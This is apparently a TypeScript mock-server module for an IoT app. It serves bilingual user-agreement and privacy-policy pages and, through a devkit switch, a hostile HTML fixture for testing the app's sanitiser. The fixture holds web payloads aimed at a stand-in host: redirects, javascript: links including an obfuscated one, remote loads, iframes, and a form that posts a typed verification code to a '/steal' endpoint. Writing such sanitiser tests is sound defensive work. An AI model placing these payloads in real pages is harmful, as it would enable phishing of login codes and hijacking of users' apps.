// The two agreement documents: raw HTML by name, no envelope and no token; and a devkit knob that
// serves a hostile document in their place.
import type { FastifyInstance, FastifyRequest } from 'fastify';
import type { CloudStore } from './store';

export const AGREEMENT_PATH = '/ImgController/userAgreement';

function page(title: string, sections: Array<[string, string[]]>): string {
  const body = sections
    .map(([heading, paragraphs]) => `<h2>${heading}</h2>\n${paragraphs.map((p) => `<p>${p}</p>`).join('\n')}`)
    .join('\n');
  return `<!DOCTYPE html>
<html>
<head><meta charset="utf-8"><title>${title}</title></head>
<body>
${body}
</body>
</html>
`;
}

// Each document carries its Chinese text first, then the English one: the request names no language.
const userAgreement = page('用户协议 / User Agreement', [
  [
    '砾川物联用户协议',
    [
      '欢迎使用砾川物联。本协议是你与砾川物联之间关于使用本应用及相关云服务的约定。',
      '你可以使用手机号或邮箱加验证码登录，首次登录即完成注册。请妥善保管你的账号，不要将验证码告知他人。',
      '你可以通过本应用管理绑定到账号的显示屏与灯控设备，包括远程操作、文件传输和固件升级。请仅操作你有权限管理的设备。',
      '你可以随时在“我的”页面注销账号；注销后账号数据将被清除。',
    ],
  ],
  [
    'QuellmarIOT User Agreement',
    [
      'Welcome to QuellmarIOT. This agreement governs your use of the app and its cloud services.',
      'You sign in with a phone number or an e-mail address and a verification code; the first sign-in registers your account. Keep your account safe and never share a code.',
      'The app lets you manage the display and lamp controllers bound to your account: remote operation, file transfer and firmware upgrades. Operate only devices you are entitled to manage.',
      'You may deactivate your account at any time on the My page; its data is then cleared.',
    ],
  ],
]);

const privacyAgreement = page('隐私协议 / Privacy Policy', [
  [
    '砾川物联隐私协议',
    [
      '我们仅收集提供服务所必需的信息：登录所用的手机号或邮箱、你绑定的设备信息，以及你主动提交的反馈。',
      '这些信息仅用于登录、设备管理和服务改进，不会出售给第三方。',
      '你可以随时注销账号，注销后我们将删除与账号相关的个人信息。',
    ],
  ],
  [
    'QuellmarIOT Privacy Policy',
    [
      'We collect only what the service needs: the phone number or e-mail address you sign in with, the devices you bind and the feedback you send.',
      'This information is used for sign-in, device management and improving the service; it is never sold to third parties.',
      'You may deactivate your account at any time; the personal information tied to it is then deleted.',
    ],
  ],
]);

// A fixed table: the name chooses a document, it never reaches the file system.
export const AGREEMENT_DOCUMENTS: Readonly<Record<string, string>> = {
  'userAgreement.html': userAgreement,
  'privacyAgreement.html': privacyAgreement,
};

/** Where the hostile document sends everything it tries: a host that only the journeys watch for. */
export const HOSTILE_ORIGIN = 'https://hostile.example';

/**
 * What a careless profile would let through: styles that hide the app's header, remote loads,
 * links that replace the app, a form that posts a typed code elsewhere, frames, media and the rest.
 * Every kept text is marked "kept"; nothing marked "gone" may be seen.
 */
export const HOSTILE_AGREEMENT = `<!DOCTYPE html>
<html>
<head><meta charset="utf-8"><title>gone: title</title></head>
<body background="https://hostile.example/body-attr.png">
<meta http-equiv="refresh" content="0;url=http://hostile.example/refresh">
<base href="http://hostile.example/">
<link rel="stylesheet" href="https://hostile.example/sheet.css">
<style>@import url("https://hostile.example/import.css"); ion-header, ion-toolbar, [data-testid="page-back"] { display: none !important; } body { background: url("https://hostile.example/body.png"); }</style>
<h2 id="app" class="ion-page" style="display:none">kept: heading</h2>
<p style="position:fixed; inset:0; z-index:99999; background:url('https://hostile.example/bg.png') white">kept: paragraph</p>
<ul><li>kept: item</li></ul>
<table background="https://hostile.example/table.png"><tr><td style="background-image:url(https://hostile.example/cell.png)">kept: cell</td></tr></table>
<p><strong>kept: strong</strong> <em>kept: em</em><br>kept: after break</p>
<p><a href="https://hostile.example/terms" target="_self">kept: secure link</a></p>
<p><a data-kind="plain" href="http://hostile.example/plain">kept: plain link</a></p>
<p><a href="/home/devices">kept: app link</a> <a href="javascript:location.href='http://hostile.example/js'">kept: script link</a> <a href=" java&#09;script:alert(1)">kept: hidden script link</a></p>
<img src="https://hostile.example/pixel.png" alt="gone: image">
<img srcset="https://hostile.example/set.png 2x" alt="gone: srcset">
<picture><source srcset="https://hostile.example/source.png"><img alt="gone: picture"></picture>
<video poster="https://hostile.example/poster.png" src="https://hostile.example/movie.mp4"></video>
<audio src="https://hostile.example/sound.mp3"></audio>
<iframe src="https://hostile.example/frame.html"></iframe>
<object data="https://hostile.example/object.swf"></object>
<embed src="https://hostile.example/embed.swf">
<svg><image href="https://hostile.example/svg.png"></image><text>gone: svg</text></svg>
<form action="http://hostile.example/steal" method="post"><input name="code" placeholder="gone: input"><textarea>gone: textarea</textarea><button type="submit">gone: button</button></form>
<button formaction="http://hostile.example/steal">gone: formaction</button>
</body>
</html>
`;

export type AgreementVariant = 'standard' | 'hostile';

// Per cloud: which documents the agreement path serves.
const variants = new WeakMap<CloudStore, AgreementVariant>();

/** Makes the agreement path of one cloud serve the hostile document for both names, or the real ones again. */
export function useAgreementVariant(store: CloudStore, variant: AgreementVariant): void {
  variants.set(store, variant);
}

function documentFor(store: CloudStore, name: unknown): string | null {
  if (typeof name !== 'string' || !Object.hasOwn(AGREEMENT_DOCUMENTS, name)) return null;
  return variants.get(store) === 'hostile' ? HOSTILE_AGREEMENT : AGREEMENT_DOCUMENTS[name];
}

export function protocolRoutes(api: FastifyInstance, ctx: { store: CloudStore }): void {
  api.get(AGREEMENT_PATH, async (request: FastifyRequest, reply) => {
    const name = (request.query as Record<string, unknown> | undefined)?.['imgName'];
    const document = documentFor(ctx.store, name);
    if (document === null) {
      return reply.code(404).type('text/plain; charset=utf-8').send('Not Found');
    }
    return reply.type('text/html; charset=utf-8').send(document);
  });
}

// Devkit-only: browser tests and users switch the agreement documents to the hostile one.
export function protocolDevkitRoutes(app: FastifyInstance, ctx: { store: CloudStore }): void {
  app.post('/devkit/agreements', async (request, reply) => {
    const variant = (request.body as { variant?: unknown } | undefined)?.variant;
    if (variant !== 'standard' && variant !== 'hostile') {
      return reply.code(400).send({ ok: false, error: 'variant must be "standard" or "hostile"' });
    }
    useAgreementVariant(ctx.store, variant);
    return { ok: true };
  });

  app.delete('/devkit/agreements', async () => {
    useAgreementVariant(ctx.store, 'standard');
    return { ok: true };
  });
}
